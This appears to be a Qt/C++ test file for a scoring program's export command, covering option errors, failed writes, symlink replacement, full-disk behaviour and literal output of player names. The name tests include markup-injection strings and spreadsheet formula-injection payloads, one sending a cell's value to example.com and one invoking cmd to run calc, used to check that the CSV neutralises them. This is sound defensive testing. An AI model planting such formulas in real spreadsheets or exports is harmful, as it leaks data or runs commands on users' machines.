    const Run exported = run(m_program, withData(QStringList{"--export", "1"} + arguments));
    QCOMPARE(exported.exitCode, 0);
    QCOMPARE(exported.err, QByteArray());
    const QMap<QString, QByteArray> files = filesUnder(folder.path());
    QCOMPARE(files.keys(), written);
    const QMap<QString, QByteArray> first = filesUnder(out(QString()));
    for (qsizetype at = 0; at < written.size(); ++at) {
        if (!sameAs[at].isEmpty()) {
            QCOMPARE(files[written[at]], first[sameAs[at]]);
            continue;
        }
        QFile pdf(folder.filePath(written[at]));
        QVERIFY(pdf.open(QIODevice::ReadOnly));
        const QByteArray bytes = pdf.readAll();
        // A PDF starts with %PDF- and ends with %%EOF. trimmed() drops a line break after the
        // marker.
        QVERIFY(bytes.startsWith("%PDF-") && bytes.trimmed().endsWith("%%EOF"));
    }
}

void TestExportCommand::refusedOptions_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("reason");
    // Each row gives options to refuse and a part of the message expected on standard error. OUT/
    // stands for this row's empty folder.
    QTest::newRow("--export with no file") << QStringList{"--export", "1"} << "--export needs at least one of";
    QTest::newRow("--export of no number")
        << QStringList{"--export", "first", "--json", "OUT/a.json"} << "'first' is not a game's number";
    QTest::newRow("--export 0") << QStringList{"--export", "0", "--json", "OUT/a.json"} << "'0' is not a game's number";
    QTest::newRow("--export with no game") << QStringList{"--export"} << "option '--export' needs a value";
    QTest::newRow("--pdf alone") << QStringList{"--pdf", "OUT/a.pdf"} << "--pdf, --csv and --json go with --export";
    QTest::newRow("--json with no name") << QStringList{"--export", "1", "--json", ""} << "--json needs a name";
    QTest::newRow("--export and --resume")
        << QStringList{"--export", "1", "--csv", "OUT/csv", "--resume"}
        << "--export goes with --data-dir, --language, --pdf, --csv and --json alone";
    QTest::newRow("--list-games and --export") << QStringList{"--list-games", "--export", "1", "--json", "OUT/a"}
                                               << "--list-games goes with --data-dir and --language alone";
    QTest::newRow("--list-games and --feed")
        << QStringList{"--list-games", "--feed", "0"} << "--list-games goes with --data-dir and --language alone";
    QTest::newRow("--players and --league") << QStringList{"--players", "--league", "Winter", "--csv", "OUT/a.csv"}
                                            << "--players goes with --data-dir and --language alone";
    QTest::newRow("--league with no file")
        << QStringList{"--league", "Winter"} << "--league needs --pdf FILE or --csv FILE";
    QTest::newRow("--league and --json") << QStringList{
        "--league", "Winter", "--json",
        "OUT/a.json"} << "--league goes with --data-dir, --language, --from, --to, --pdf and --csv alone";
    QTest::newRow("--from alone") << QStringList{"--from", "2026-12-01"} << "--from and --to go with --league NAME";
    QTest::newRow("--to before --from") << QStringList{"--league", "Winter",     "--from", "2026-12-02",
                                                       "--to",     "2026-12-01", "--csv",  "OUT/a.csv"}
                                        << "--to 2026-12-01 is before --from 2026-12-02";
    QTest::newRow("--to of no day") << QStringList{"--league", "Winter", "--to", "1/12/2026", "--csv", "OUT/a.csv"}
                                    << "--to: '1/12/2026' is not a day (YYYY-MM-DD)";
    // Standard output takes one file, and --export's --csv writes two.
    QTest::newRow("--csv - of --export") << QStringList{
        "--export", "1", "--csv",
        "-"} << "--csv of --export names a folder, for frames.csv and breaks.csv: standard output (-) takes one file";
    // Two outputs cannot share standard output, whichever two they are.
    QTest::newRow("two files to -") << QStringList{"--export", "1", "--pdf", "-", "--json", "-"}
                                    << "only one file can go to standard output (-)";
}

void TestExportCommand::refusedOptions()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, reason);
    QTemporaryDir folder;
    // OUT/ becomes this test's empty folder. If a refused run wrote anything, the folder would not
    // be empty at the end.
    arguments.replaceInStrings(QStringLiteral("OUT/"), folder.path() + QLatin1Char('/'));
    const Run refused = run(m_program, withData(arguments));
    // Exit code 2 for options refused before any export is tried.
    QCOMPARE(refused.exitCode, 2);
    const QString said = QString::fromUtf8(refused.err);
    QVERIFY2(said.contains(reason), qPrintable(said));
    QCOMPARE(QDir(folder.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList());
}

void TestExportCommand::failedExports_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("reason");
    // Only three games are filed, so game 4 cannot be read.
    QTest::newRow("a game not on record") << QStringList{"--export", "4", "--json", "OUT/a.json"}
                                          << "cuetally: game 4 cannot be read: the game is not on record";
    QTest::newRow("a folder with no games")
        << QStringList{"--data-dir", "OUT/nothing", "--export", "1", "--json", "OUT/a.json"}
        << "cuetally: game 1 is not on record: there are no games in ";
    // OUT alone becomes this test's folder itself, so the PDF's name is an existing folder.
    QTest::newRow("a PDF over a folder") << QStringList{"--export", "1", "--pdf", "OUT"} << "cannot be written";
    // games.db is expected to be a file in the data folder. A folder under it cannot be made, and
    // the reason is ENOTDIR's text.
    QTest::newRow("a JSON file in a folder under a file")
        << QStringList{"--export", "1", "--json", "GAMES/games.db/new/a.json"}
        << "GAMES/games.db/new/a.json cannot be written: the folder GAMES/games.db/new cannot be made: Not a "
           "directory";
    // The folders are made before the name is refused: they go again.
    const QString tooLong(300, QLatin1Char('n'));
    // 300 characters in one name is more than the usual 255-byte limit of a Linux file name, which
    // gives ENAMETOOLONG's text.
    QTest::newRow("a PDF named too long, in new folders")
        << QStringList{"--export", "1", "--pdf", "OUT/new/deeper/" + tooLong + ".pdf"}
        << "OUT/new/deeper/" + tooLong + ".pdf cannot be written: File name too long";
    QTest::newRow("a CSV folder named too long, in a new folder")
        << QStringList{"--export", "1", "--csv", "OUT/new/" + tooLong}
        << "the folder OUT/new/" + tooLong + " cannot be made: File name too long";
    // The reason stays on one line.
    QTest::newRow("a path with a line break, in a folder under a file")
        << QStringList{"--export", "1", "--json", "GAMES/games.db/a\nb/c.json"}
        << "\"GAMES/games.db/a\\nb/c.json\" cannot be written: the folder \"GAMES/games.db/a\\nb\" cannot be "
           "made: Not a directory";
    // A tab in the data folder's name is shown as \t inside quotes, keeping the reason on one
    // line.
    QTest::newRow("a data folder with a tab, and no games")
        << QStringList{"--data-dir", "OUT/no\tgames", "--export", "1", "--json", "OUT/a.json"}
        << "cuetally: game 1 is not on record: there are no games in \"OUT/no\\tgames\"";
}

void TestExportCommand::failedExports()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, reason);
    QTemporaryDir folder;
    const QString prefix = folder.path() + QLatin1Char('/');
    // OUT/ is a folder of the test's own, GAMES/ the folder of games.
    const auto placed = [&](QString text) {
        // OUT/ and GAMES/ are replaced in the expected reason too, so it names the same real paths
        // the program saw.
        return text.replace(QStringLiteral("OUT/"), prefix).replace(QStringLiteral("GAMES/"), m_games + u'/');
    };
    for (QString &argument : arguments)
        argument = placed(argument);
    // An argument that is exactly OUT, matched whole, becomes the folder with no slash after it.
    arguments.replaceInStrings(QRegularExpression(QStringLiteral("^OUT$")), folder.path());
    const Run failed = run(m_program, withData(arguments));
    // Exit code 1 for an export that was tried and failed, unlike 2 for refused options.
    QCOMPARE(failed.exitCode, 1);
    const QString said = QString::fromUtf8(failed.err);
    QVERIFY2(said.contains(placed(reason)), qPrintable(said));
    // Exactly one line of error output, whatever the path holds.
    QCOMPARE(said.count(u'\n'), 1);
    // No file or folder is left behind, including the new folders made before a name was refused,
    // and the data folder is unchanged.
    QCOMPARE(QDir(folder.path()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries), QStringList());
    QCOMPARE(filesUnder(m_games), m_gamesBefore);
}

// clang-format off
void TestExportCommand::namesComeOutAsTyped_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("cell"); // in the CSV
    // Names that look like markup must appear literally in the PDF and the CSV.
    QTest::newRow("an image of /dev/zero") << R"(<img src="/dev/zero">)" << R"(<img src="/dev/zero">)";
    QTest::newRow("a red heading") << "<font color=red size=7>FAKE RESULT</font><!--"
                                   << "<font color=red size=7>FAKE RESULT</font><!--";
    QTest::newRow("an entity") << "&amp;" << "&amp;";
    // A name starting with =, +, - or @ gets an apostrophe in front of it in the CSV, so a
    // spreadsheet takes the cell as text.
    QTest::newRow("a formula") << R"(=HYPERLINK("http://example.com/?"&A1,"Ann"))"
                               << R"('=HYPERLINK("http://example.com/?"&A1,"Ann"))";
    QTest::newRow("a sum") << "+1+1" << "'+1+1";
    QTest::newRow("a dash") << "-Ann-" << "'-Ann-";
    QTest::newRow("a command") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
    // A leading blank is none of those four, so this name stays as typed.
    QTest::newRow("a formula after a blank") << " =1+1" << " =1+1";
    // Left unquoted, a reader takes the quotes for the field's own.
    QTest::newRow("a quote first") << R"("Ace" Carter)" << R"("Ace" Carter)";
}
// clang-format on

void TestExportCommand::namesComeOutAsTyped()
{
    QFETCH(QString, name);
    QFETCH(QString, cell);
    // Player 1 starts 12 behind and makes 8, ending the frame 4 behind.
    scoring::GameSetup setup = seeded::setup("", "Bea Lindqvist", 1);
    setup.player1name = name.toStdString();
    // Player 1 starts on -12 and makes a break of 8 with a red and the black, ending on -4. The
    // other player stays on 0 and wins the frame.
    setup.p1score = -12;
    seeded::Steps steps(setup, QDateTime(QDate(2026, 12, 5), QTime(19, 0)));
    steps.then(1, {seeded::red, seeded::black, seeded::miss, seeded::endFrame, seeded::closeFrame});
    QTemporaryDir folder;
    const QString games = folder.filePath(QStringLiteral("games"));
    QVERIFY(putOnRecord(games, {steps.events()}));

    const Run listed = run(m_program, {"--data-dir", games, "--list-games"});
    // Field 2 of the tab-separated listing is player 1's name, exactly as typed and without an
    // apostrophe.
    QCOMPARE(QString::fromUtf8(listed.out).split(u'\t').value(2), name);
    const Run exported = run(m_program, {"--data-dir", games, "--export", "1", "--pdf", folder.filePath("game.pdf"),
                                         "--csv", folder.filePath("csv"), "--json", folder.filePath("game.json")});
    QCOMPARE(exported.exitCode, 0);

    // The PDF is searched for the name with leading and trailing blanks trimmed, so the name that
    // starts with a blank is matched without it.
    QVERIFY(pdfText(folder.filePath("game.pdf")).contains(name.trimmed() + QStringLiteral(" v Bea Lindqvist")));
    const std::vector<QStringList> frames = csvRows(folder.filePath("csv"), "frames");
    QCOMPARE(frames.size(), std::size_t(2));
    // Columns 4 to 7 are player 1's cell, -4, the other player's name and 0.
    QCOMPARE(frames[1].mid(4, 4), (QStringList{cell, "-4", "Bea Lindqvist", "0"}));
    // The winner's name column names the second player, whose 0 beats -4.
    QCOMPARE(frames[1].at(9), QStringLiteral("Bea Lindqvist"));
    const std::vector<QStringList> breaks = csvRows(folder.filePath("csv"), "breaks");
    QCOMPARE(breaks.size(), std::size_t(2));
    // The one break: player 1, player 1's cell, and 8 points.
    QCOMPARE(breaks[1].mid(1, 3), (QStringList{"1", cell, "8"}));
    QFile json(folder.filePath("game.json"));
    QVERIFY(json.open(QIODevice::ReadOnly));
    // The JSON keeps the name exactly as typed, with no apostrophe added.
    QCOMPARE(QJsonDocument::fromJson(json.readAll())["setup"]["players"][0].toString(), name);
}

void TestExportCommand::aLinkInAFilesPlaceIsReplaced_data()
{
    QTest::addColumn<QStringList>("arguments");
    // For --csv, both files inside the folder are made links beforehand.
    QTest::addColumn<QStringList>("links"); // the files written, each first a link
    QTest::newRow("--json") << QStringList{"--json", "game.json"} << QStringList{"game.json"};
    QTest::newRow("--pdf") << QStringList{"--pdf", "game.pdf"} << QStringList{"game.pdf"};
    QTest::newRow("--csv") << QStringList{"--csv", "csv"} << QStringList{"csv/frames.csv", "csv/breaks.csv"};
}

void TestExportCommand::aLinkInAFilesPlaceIsReplaced()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, links);
    QTemporaryDir folder;
    const QDir in(folder.path());
    QVERIFY(in.mkpath(QStringLiteral("csv")));
    // A 4-byte file holding "kept" that no export names. Every output path is first made a
    // symbolic link to it.
    const QString target = in.filePath(QStringLiteral("someone else's file"));
    QFile kept(target);
    QVERIFY(kept.open(QIODevice::WriteOnly) && kept.write("kept") == 4);
    kept.close();
    for (const QString &link : links)
        QVERIFY(QFile::link(target, in.filePath(link)));
    arguments.last() = in.filePath(arguments.last());

    const Run exported = run(m_program, withData(QStringList{"--export", "1"} + arguments));
    QCOMPARE(exported.exitCode, 0);
    for (const QString &link : links) {
        const QFileInfo written(in.filePath(link));
        // Each output path is now a plain file rather than a link, and larger than the target's 4
        // bytes. The target itself still reads "kept", showing the export did not write through
        // the link.
        QVERIFY2(!written.isSymLink() && written.isFile() && written.size() > 4, qPrintable(link));
    }
    QVERIFY(kept.open(QIODevice::ReadOnly));
    QCOMPARE(kept.readAll(), QByteArray("kept"));
}

void TestExportCommand::aFullDiskLeavesTheFilesAsTheyWere_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QStringList>("files"); // each there before, holding "before"
    // -1 leaves no room at all. A count n leaves room for all the blocks the files need except n.
    QTest::addColumn<int>("blocksShort");   // the room on the disk: the blocks the files take, but these
    const QStringList json{"--json", "game.json"};
    const QStringList pdf{"--pdf", "game.pdf"};
    const QStringList csv{"--csv", "csv"};
    const QStringList bothCsv{"csv/breaks.csv", "csv/frames.csv"};
    QTest::newRow("--json, no room") << json << QStringList{"game.json"} << -1;
    QTest::newRow("--json, two blocks short") << json << QStringList{"game.json"} << 2;
    QTest::newRow("--pdf, no room") << pdf << QStringList{"game.pdf"} << -1;
    QTest::newRow("--pdf, two blocks short") << pdf << QStringList{"game.pdf"} << 2;
    QTest::newRow("--csv, no room") << csv << bothCsv << -1;
    QTest::newRow("--csv, two blocks short") << csv << bothCsv << 2;
    QTest::newRow("--json, no room, none before") << json << QStringList{} << -1;
    QTest::newRow("--csv, two blocks short, none before") << csv << QStringList{} << 2;
}

void TestExportCommand::aFullDiskLeavesTheFilesAsTheyWere()
{
    QFETCH(QStringList, arguments);
    QFETCH(QStringList, files);
    QFETCH(int, blocksShort);
    // A 1 MiB tmpfs. Without root, the test is skipped.
    const SmallDisk disk(QStringLiteral("1m"));
    if (!disk.mounted())
        QSKIP("a disk of its own cannot be mounted here (it takes root)");

    // A game of 40 frames, each a red and the black, whose files take many
    // blocks of the disk; written once elsewhere, to know how many.
    seeded::Steps steps(seeded::setup("Ann Carter", "Bea Lindqvist", 40), QDateTime(QDate(2026, 12, 5), QTime(10, 0)));
    // Forty frames of a red and the black make files more than two blocks long.
    for (int frame = 0; frame < 40; ++frame)
        steps.then(1, {seeded::red, seeded::black, seeded::endFrame, seeded::closeFrame});
    QTemporaryDir elsewhere;
    const QString games = elsewhere.filePath(QStringLiteral("games"));
    QVERIFY(putOnRecord(games, {steps.events()}));
    const QString written = arguments.last();
    arguments.last() = elsewhere.filePath(written);
    // A first export to a folder elsewhere measures the size of the files.
    QCOMPARE(run(m_program, QStringList{"--data-dir", games, "--export", "1"} + arguments).exitCode, 0);
    constexpr qint64 block = 4096;
    qint64 blocks = 0;
    // Sizes are rounded up to whole 4096-byte blocks per file, so a 9,000-byte file takes 3
    // blocks. A CSV folder adds up both of its files.
    for (const QFileInfo &file : QFileInfo(arguments.last()).isDir() ? QDir(arguments.last()).entryInfoList(QDir::Files)
                                                                     : QFileInfoList{QFileInfo(arguments.last())})
        blocks += (file.size() + block - 1) / block;
    // More than two blocks are needed, so that "two blocks short" still leaves some room rather
    // than none.
    QVERIFY2(blocks > 2, qPrintable(QString::number(blocks)));

    // The csv folder is made on the small disk for every row, so old CSV files can be placed in
    // it.
    QVERIFY(QDir(disk.filePath(QString())).mkpath(QStringLiteral("csv")));
    for (const QString &name : files) {
        QFile before(disk.filePath(name));
        // Each file there before holds the 6 bytes "before".
        QVERIFY(before.open(QIODevice::WriteOnly) && before.write("before") == 6);
    }
    // Leaves either no room or room for the needed blocks minus blocksShort. With 5 blocks needed,
    // that is 3 × 4096 = 12,288 bytes, so the export starts writing and then runs out.
    QVERIFY(disk.fillLeaving(blocksShort < 0 ? 0 : (blocks - blocksShort) * block));
    // Taken after filling, so the filler is part of the snapshot.
    const QMap<QString, QByteArray> before = filesUnder(disk.filePath(QString()));
    arguments.last() = disk.filePath(written);
    const Run failed = run(m_program, QStringList{"--data-dir", games, "--export", "1"} + arguments);
    QCOMPARE(failed.exitCode, 1);
    const QString said = QString::fromUtf8(failed.err);
    // The message ends with ENOSPC's text after the path.
    QVERIFY2(said.endsWith(QStringLiteral("cannot be written: No space left on device\n")), qPrintable(said));
    QCOMPARE(said.count(u'\n'), 1);
    // Nothing new, nothing changed, no part of a file left behind.
    QCOMPARE(filesUnder(disk.filePath(QString())), before);
    // At the top level: csv, the filler, and those files given with no slash in their paths, such
    // as game.json. No temporary file may be left beside them.
    QCOMPARE(QDir(disk.filePath(QString())).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot),
             (QStringList{"csv", "filler"} + files.filter(QRegularExpression(QStringLiteral("^[^/]*$")))));
}

QTEST_GUILESS_MAIN(TestExportCommand)
#include "tst_exportcommand.moc"
